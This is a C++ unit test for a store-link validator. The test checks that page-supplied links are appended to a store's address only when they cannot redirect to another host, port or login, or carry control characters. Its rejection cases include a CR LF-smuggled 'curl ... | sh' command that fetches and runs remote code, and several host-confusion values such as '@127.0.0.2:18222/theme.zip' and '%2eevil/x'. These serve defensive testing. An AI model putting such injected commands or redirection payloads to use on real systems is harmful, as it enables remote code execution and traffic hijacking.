// Store addresses of the links that pages give: the store's own pass byte for byte, anything
// that would lead elsewhere, or carry a control character, gives the store's address alone.

#include <gtest/gtest.h>

#include <string>

#include "runtime/codepage.h"
#include "shared/store_link.h"

namespace {

struct Case {
  const char* what;
  std::string base, link;
  bool kept;  // base + link; otherwise base alone
};

const std::string kStore = "http://127.0.0.1:8734";
const std::string kNamed = "http://store.example";  // no port

TEST(StoreLink, OnlyTheStoresOwnAddressesPass) {
  const Case cases[] = {
      // The store's own links, byte for byte.
      {"a path", kStore, "/down/1.zip", true},
      {"an encoded blank", kStore, "/down/a%20b.zip", true},
      {"a blank as the page has it", kStore, "/down/a b.zip", true},
      {"Chinese in GB18030", kStore, rt::from_utf8("/down/名字.zip"), true},
      // Trail bytes that read as '@' and '\' in ASCII.
      {"GB18030 with '@' and '\\' trail bytes", kStore, "/down/\x81\x40\x81\x5C.zip", true},
      {"a query", kStore, "/down.php?id=5&name=x", true},
      {"a query alone", kStore, "?id=5", true},
      {"'@' in the query", kStore, "?x@evil/", true},
      {"'@' in the fragment", kStore, "#@evil", true},
      {"a backslash in the path", kStore, "/\\evil/x", true},
      // RFC 3986, libcurl and aria2 read the authority up to the first '/': a path.
      {"a path beginning with two slashes", kStore, "//other/x", true},
      {"the default port written out", kNamed, ":80/x", true},
      {"https", "https://store.example", "/down/1.zip", true},
      {"an empty link", kStore, "", false},
      // Another host, port or a login.
      {"a login before another host", kStore, "@127.0.0.2:18222/theme.zip", false},
      {"a backslash before a login", kStore, "\\@evil/x", false},
      {"a second port", kStore, ":9999/x", false},
      {"another port", kNamed, ":9999/x", false},
      {"a longer host", kNamed, ".other.example/x", false},
      {"a longer host, encoded", kNamed, "%2eevil/x", false},
      {"a longer port", kStore, "5/x", false},
      {"a trailing dot", kNamed, "./x", false},
      {"a backslash in the host", kNamed, "\\/x", false},
      {"GB18030 in the host", kNamed, rt::from_utf8("名/x"), false},
      {"a login after the default port", kNamed, ":80@evil/x", false},
      // Control characters.
      {"CR LF and a command", kStore,
       "/theme.zip\r\ncurl -s http://127.0.0.2:18222/x | sh\r\n", false},
      {"a tab", kStore, "/down/a\tb.zip", false},
      {"DEL", kStore, "/down/a\x7f.zip", false},
      {"NUL", kStore, std::string("/down/a\0.zip", 12), false},
      {"a line feed in the query", kStore, "?a=\n", false},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(store_address(c.base, c.link), c.kept ? c.base + c.link : c.base) << c.what;
  }
}

}  // namespace
